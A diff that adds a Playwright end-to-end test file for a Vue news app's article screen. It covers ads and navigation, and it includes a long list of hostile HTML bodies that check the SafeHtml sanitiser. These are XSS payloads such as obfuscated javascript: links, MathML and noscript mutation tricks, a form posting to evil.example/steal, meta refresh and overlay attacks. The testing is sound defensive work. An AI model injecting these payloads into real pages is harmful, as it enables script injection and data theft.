@@ -1,0 +1,417 @@
+import type { Page } from '@playwright/test'
+import { build } from 'vite'
+import vue from '@vitejs/plugin-vue'
+import { mkdirSync, writeFileSync } from 'node:fs'
+import { join } from 'node:path'
+import { fileURLToPath } from 'node:url'
+import { e2eEnv } from './support/env'
+import {
+  test,
+  expect,
+  seed,
+  journal,
+  returningUser,
+  serverRequests,
+  serverUrl,
+} from './support/app'
+import { getArticle, HOSTILE_ARTICLE_ID, HOSTILE_MARKER_TEXT } from '../server/src/content'
+import { buildHostile } from '../server/src/content/hostile'
+
+const HOME_SLOT = '946001001'
+const PUSH_SLOT = '946001003'
+
+const interstitial = (page: Page) => page.getByRole('dialog', { name: '插屏广告' })
+const articleScreen = (page: Page) => page.locator('[data-page="article"]')
+
+/** The detail ids the sample server was asked for, in order. */
+async function detailIds(): Promise<number[]> {
+  return (await serverRequests())
+    .filter((u) => u.startsWith('/portal/index/getdetail?id='))
+    .map((u) => Number(u.slice('/portal/index/getdetail?id='.length)))
+}
+
+/** The visible text of the first paragraph of a server body. */
+const firstParagraph = (html: string) => /<p>(.*?)<\/p>/s.exec(html)?.[1]?.replace(/<[^>]+>/g, '')
+
+async function setAdSwitch(text: string): Promise<void> {
+  await fetch(`${serverUrl}/__ad`, { method: 'PUT', body: text })
+}
+
+test.describe('the article screen', () => {
+  test.afterEach(() => setAdSwitch('0'))
+
+  test('opens from the home list with its title and body, shows the interstitial, and goes back', async ({
+    page,
+    pageErrors,
+    foreignRequests,
+    consoleLines,
+  }) => {
+    await seed(page, returningUser())
+    await page.goto('/')
+    const item = page.locator('.home-list__item').first()
+    const listTitle = (await item.locator('.news-text__title').textContent()) ?? ''
+    await item.click()
+
+    const screen = articleScreen(page)
+    await expect(screen.locator('header h1')).toHaveText(listTitle)
+    const [id] = await detailIds()
+    const expected = getArticle(id!, serverUrl)!
+    await expect(screen.getByRole('article').locator('h2').first()).toHaveText(expected.post_title)
+    await expect(screen.getByText(firstParagraph(expected.post_content)!)).toBeVisible()
+    await expect(screen.getByRole('button', { name: '咨询老师' })).toBeVisible()
+
+    // About a second later the interstitial comes over the article.
+    await expect(interstitial(page)).toBeVisible()
+    const ads = (await journal(page)).filter((e) => e.service === 'ads')
+    expect(ads.slice(-2)).toEqual([
+      {
+        service: 'ads',
+        operation: 'loadInterstitial',
+        args: {
+          androidCodeId: HOME_SLOT,
+          iosCodeId: HOME_SLOT,
+          supportDeepLink: true,
+          orientation: 1,
+        },
+      },
+      { service: 'ads', operation: 'showInterstitial', args: {} },
+    ])
+    await interstitial(page).getByRole('button', { name: '关闭' }).click()
+    await expect(interstitial(page)).toBeHidden()
+    await page.screenshot({ path: 'docs/screenshots/article.png' })
+
+    await screen.getByRole('button', { name: '咨询老师' }).click()
+    await expect
+      .poll(async () =>
+        (await journal(page)).filter((e) => e.operation === 'openCustomerServiceChat'),
+      )
+      .toHaveLength(1)
+
+    // The first interstitial of a run never listens to the SDK's events.
+    expect(consoleLines.filter((l) => l.startsWith('新模板渲染插屏广告'))).toEqual([])
+    expect(await serverRequests()).toContain('/ad.txt')
+
+    await page.getByRole('button', { name: '返回' }).click()
+    await expect(screen).toHaveCount(0)
+    await expect(item).toBeVisible()
+    expect(pageErrors).toEqual([])
+    expect(foreignRequests).toEqual([])
+  })
+
+  test('prints the interstitial events once the ad switch is on', async ({
+    page,
+    consoleLines,
+  }) => {
+    await setAdSwitch('1')
+    await seed(page, returningUser())
+    await page.goto('/')
+    const items = page.locator('.home-list__item .news-text__title')
+    for (const n of [0, 1]) {
+      await items.nth(n).click()
+      await interstitial(page).getByRole('button', { name: '关闭' }).click()
+      await page.getByRole('button', { name: '返回' }).click()
+      await expect(articleScreen(page)).toHaveCount(0)
+    }
+    // Only the second run found the switch on; its listener heard its own close.
+    expect(consoleLines.filter((l) => l.startsWith('新模板渲染插屏广告'))).toEqual([
+      '新模板渲染插屏广告关闭',
+    ])
+  })
+})
+
+test('a hostile body from the server changes nothing outside the article', async ({
+  page,
+  pageErrors,
+  foreignRequests,
+}) => {
+  await seed(page, returningUser())
+  await page.goto(`/?type=works&pushid=${HOSTILE_ARTICLE_ID}`)
+  const screen = page.locator('[data-page="message"]')
+  await expect(screen.locator('header h1')).toHaveText('消息详情')
+  await expect(screen.getByText(HOSTILE_MARKER_TEXT)).toBeVisible()
+  expect(await detailIds()).toEqual([HOSTILE_ARTICLE_ID])
+  const address = page.url()
+
+  // Tap every link of the body, and let late payloads (image errors, refresh timers) run.
+  for (const link of await screen.locator('.safe-html a').all()) await link.click()
+  await page.waitForTimeout(500)
+
+  expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined()
+  expect(page.url()).toBe(address)
+  expect(page.frames()).toHaveLength(1)
+  // The app bar and "咨询老师" are still what a tap on them reaches: nothing lies over them.
+  for (const control of [
+    page.getByRole('button', { name: '返回' }),
+    screen.getByRole('button', { name: '咨询老师' }),
+  ]) {
+    const box = (await control.boundingBox())!
+    const hit = await page.evaluate(
+      ([x, y]) => document.elementFromPoint(x!, y!)?.closest('button')?.textContent ?? null,
+      [box.x + box.width / 2, box.y + box.height / 2],
+    )
+    expect(hit).toBe(await control.textContent())
+  }
+  expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
+  await expect(
+    screen.locator(
+      '.safe-html :is(script, style, iframe, form, input, svg, math, base, meta, object)',
+    ),
+  ).toHaveCount(0)
+  await page.screenshot({ path: 'docs/screenshots/article-hostile.png' })
+
+  // The push page waits five seconds before its interstitial.
+  await expect(interstitial(page)).toBeVisible({ timeout: 8000 })
+  const loads = (await journal(page)).filter((e) => e.operation === 'loadInterstitial')
+  expect(loads.map((e) => e.args.androidCodeId)).toEqual([PUSH_SLOT])
+  expect(pageErrors).toEqual([])
+  expect(foreignRequests).toEqual([])
+})
+
+// The real SafeHtml (sanitiser and containment CSS) built on its own and run in a blank
+// page, so each hostile body meets real Chromium without the rest of the app around it.
+test.describe('the article body in Chromium', () => {
+  let harness: { js: string; css: string }
+
+  test.beforeAll(async () => {
+    harness = await buildHarness()
+  })
+
+  /** A page with app content above and below an article box; every request is refused and noted. */
+  async function mount(page: Page, html: string, raw = false): Promise<string[]> {
+    const requested: string[] = []
+    await page.route('**/*', (route) => {
+      requested.push(route.request().url())
+      return route.abort()
+    })
+    await page.setContent(
+      '<body style="margin:0">' +
+        '<div id="above" style="height:120px;background:#0a0">应用</div>' +
+        // Like the article's own scrolling list: the title shares the scroller with the body.
+        '<div id="box" style="height:500px;overflow-y:auto">' +
+        '<h2 id="title" style="margin:0;height:80px">标题</h2><div id="article"></div></div>' +
+        '<div id="below" style="height:120px;background:#00a">应用</div></body>',
+    )
+    await page.addStyleTag({ content: harness.css })
+    await page.addScriptTag({ content: harness.js })
+    await page.evaluate(
+      ([body, unsafe]) => {
+        const w = window as unknown as { renderArticleBody(html: string): void }
+        if (unsafe) document.getElementById('article')!.innerHTML = body!
+        else w.renderArticleBody(body!)
+      },
+      ['<p>正文还在</p>' + html, raw] as const,
+    )
+    await expect(page.locator('#article')).toContainText('正文还在')
+    // Links are tapped and fields focused, as a reader might.
+    for (const el of await page
+      .locator('#article :is(a, area, [tabindex], input, button, details)')
+      .all())
+      await el.click({ force: true, timeout: 1000 }).catch(() => undefined)
+    await page.waitForTimeout(300)
+    return requested
+  }
+
+  const pwned = (page: Page) => page.evaluate(() => (window as { __pwned?: unknown }).__pwned)
+
+  /** Whether a tap anywhere on the app content around the body, title included, reaches it. */
+  async function appStillOnTop(page: Page): Promise<boolean> {
+    return page.evaluate(() => {
+      const regions = ['above', 'title', 'below'].map((id) => document.getElementById(id)!)
+      return regions.every((region) => {
+        const r = region.getBoundingClientRect()
+        for (let x = r.left + 2; x < r.right; x += 40)
+          for (let y = r.top + 2; y < r.bottom; y += 20)
+            if (document.elementFromPoint(x, y) !== region) return false
+        return true
+      })
+    })
+  }
+
+  /** Elements of the body whose box reaches outside the article's box. */
+  async function escapees(page: Page): Promise<string[]> {
+    return page.evaluate(() => {
+      const body = document.querySelector('#article .safe-html')!
+      const b = body.getBoundingClientRect()
+      const right = b.left + Math.max(b.width, body.scrollWidth)
+      return Array.from(body.querySelectorAll('*'))
+        .filter((el) => {
+          const r = el.getBoundingClientRect()
+          if (r.width === 0 && r.height === 0) return false
+          return (
+            r.left < b.left - 0.5 ||
+            r.top < b.top - 0.5 ||
+            r.right > right + 0.5 ||
+            r.bottom > b.bottom + 0.5
+          )
+        })
+        .map((el) => el.outerHTML.slice(0, 80))
+    })
+  }
+
+  test('the check itself sees a payload that runs', async ({ page }) => {
+    await mount(page, '<img src="x" onerror="window.__pwned=1">', true)
+    expect(await pwned(page)).toBe(1)
+  })
+
+  const hostile: [name: string, html: string, requests?: string[]][] = [
+    ['a script tag', '<script>window.__pwned=1</script>'],
+    ['an image error handler', '<img src="x" onerror="window.__pwned=1">'],
+    [
+      'an image error handler with a web address',
+      '<img src="https://evil.example/none.png" onerror="window.__pwned=1">',
+      // Web images are ordinary rich text: this one is asked for, and its failure runs nothing.
+      ['https://evil.example/none.png'],
+    ],
+    ['a javascript: link', '<a href="javascript:window.__pwned=1">点我</a>'],
+    [
+      'an escaped mixed-case javascript: link',
+      '<a href="JaVaScRiPt&colon;window.__pwned=1">点我</a>',
+    ],
+    ['a javascript: link hidden by a tab', '<a href="java&#9;script:window.__pwned=1">点我</a>'],
+    [
+      'a data: link',
+      '<a href="data:text/html,&lt;script&gt;parent.__pwned=1&lt;/script&gt;">打开</a>',
+    ],
+    ['a web link', '<a href="https://evil.example/">外部网站</a>'],
+    ['a script inside SVG', '<svg><script>window.__pwned=1</script></svg>'],
+    ['SVG onload', '<svg onload="window.__pwned=1"><circle r="4"></circle></svg>'],
+    [
+      'an SVG animation that sets a link',
+      '<svg><a><animate attributeName="href" values="javascript:window.__pwned=1"/><text y="20">点我</text></a></svg>',
+    ],
+    [
+      'a MathML mutation',
+      '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=window.__pwned=1&gt;">',
+    ],
+    [
+      'a noscript mutation',
+      '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">',
+    ],
+    ['a base tag', '<base href="https://evil.example/"><a href="/steal">链接</a>'],
+    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
+    [
+      'an iframe srcdoc',
+      '<iframe srcdoc="&lt;script&gt;parent.__pwned=1&lt;/script&gt;"></iframe>',
+    ],
+    [
+      'a form',
+      '<form action="https://evil.example/steal"><input name="idcard" autofocus onfocus="window.__pwned=1"><button>提交</button></form>',
+    ],
+    ['an object', '<object data="javascript:window.__pwned=1"></object>'],
+    ['an embed', '<embed src="javascript:window.__pwned=1">'],
+    [
+      'details ontoggle',
+      '<details open ontoggle="window.__pwned=1"><summary>展开</summary>内容</details>',
+    ],
+    ['an injected style sheet', '<style>body{display:none} #above{display:none}</style>'],
+    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
+    [
+      'a background image',
+      '<div style="background:url(https://evil.example/track.png);height:20px">背景</div>',
+    ],
+    [
+      'a fixed-position overlay',
+      '<div style="position:fixed;inset:0;z-index:99999;background:red">遮挡</div>',
+    ],
+    [
+      'a sticky banner',
+      '<div style="position:sticky;top:0;z-index:99999;background:red;height:2000px">遮挡</div>',
+    ],
+    [
+      'a position from a variable',
+      '<div style="--p:fixed;position:var(--p);inset:0;background:red">遮挡</div>',
+    ],
+    [
+      'a popover and its button',
+      '<button popovertarget="p">打开</button>' +
+        '<div id="p" popover style="width:100vw;height:100vh;background:red">遮挡</div>',
+    ],
+    [
+      'an open dialog',
+      '<dialog open style="position:fixed;inset:0;width:100vw;height:100vh;background:red">遮挡</dialog>',
+    ],
+    [
+      'DOM clobbering of a global',
+      '<img name="renderArticleBody"><a id="__pwned" href="https://x.example/">x</a>',
+    ],
+    ['a class of the app', '<div class="van-overlay" style="background:red">遮挡</div>'],
+    ["the sample server's hostile article", buildHostile().post_content],
+  ]
+
+  for (const [name, html, requests = []] of hostile) {
+    test(`renders nothing that runs or escapes: ${name}`, async ({ page }) => {
+      const requested = await mount(page, html)
+      expect(await pwned(page)).toBeUndefined()
+      expect(page.url()).toBe('about:blank')
+      expect(page.frames()).toHaveLength(1)
+      expect(requested).toEqual(requests)
+      expect(await page.evaluate(() => getComputedStyle(document.body).display)).toBe('block')
+      expect(await appStillOnTop(page)).toBe(true)
+      expect(await escapees(page)).toEqual([])
+    })
+  }
+
+  // Offsets cannot all be told apart from ordinary styling; the body's paint containment
+  // clips them instead, so the app around it stays drawn and tappable.
+  const clipped: [string, string][] = [
+    ['a negative margin', '<div style="margin-top:-400px;height:900px;background:red">遮挡</div>'],
+    ['a transform', '<div style="transform:translateY(-150px) scale(2);background:red">遮挡</div>'],
+    [
+      'absolute positioning',
+      '<div style="position:absolute;top:-200px;left:0;right:0;height:2000px;background:red">遮挡</div>',
+    ],
+    [
+      'a relative offset',
+      '<div style="position:relative;top:-150px;height:300px;background:red">遮挡</div>',
+    ],
+  ]
+
+  for (const [name, html] of clipped) {
+    test(`clips what is offset out of the box: ${name}`, async ({ page }) => {
+      await mount(page, html)
+      expect(await appStillOnTop(page)).toBe(true)
+    })
+  }
+})
+
+/** Builds SafeHtml with its CSS into one script and one style sheet, in memory. */
+async function buildHarness(): Promise<{ js: string; css: string }> {
+  // The entry lives under the ignored .e2e folder so that it resolves the app's packages.
+  const dir = join(
+    fileURLToPath(new URL('..', import.meta.url)),
+    `.e2e/article-body-${e2eEnv.appPort}`,
+  )
+  mkdirSync(dir, { recursive: true })
+  const entry = join(dir, 'entry.ts')
+  writeFileSync(
+    entry,
+    `import { createApp, h } from 'vue'
+import SafeHtml from '@/articles/SafeHtml.vue'
+;(window as unknown as { renderArticleBody(html: string): void }).renderArticleBody = (html) => {
+  createApp({ render: () => h(SafeHtml, { html }) }).mount('#article')
+}
+`,
+  )
+  const out = await build({
+    configFile: false,
+    logLevel: 'warn',
+    plugins: [vue()],
+    resolve: { alias: { '@': fileURLToPath(new URL('../src', import.meta.url)) } },
+    define: { 'process.env.NODE_ENV': '"production"' },
+    build: {
+      write: false,
+      minify: false,
+      cssCodeSplit: false,
+      lib: { entry, formats: ['iife'], name: 'articleBodyHarness' },
+    },
+  })
+  const outputs = (Array.isArray(out) ? out : [out]) as Array<{
+    output: Array<{ type: string; fileName: string; code?: string; source?: string | Uint8Array }>
+  }>
+  const files = outputs.flatMap((o) => o.output)
+  const js = files.find((f) => f.type === 'chunk')?.code ?? ''
+  const cssFile = files.find((f) => f.fileName.endsWith('.css'))
+  const css =
+    typeof cssFile?.source === 'string' ? cssFile.source : new TextDecoder().decode(cssFile?.source)
+  return { js, css }
+}
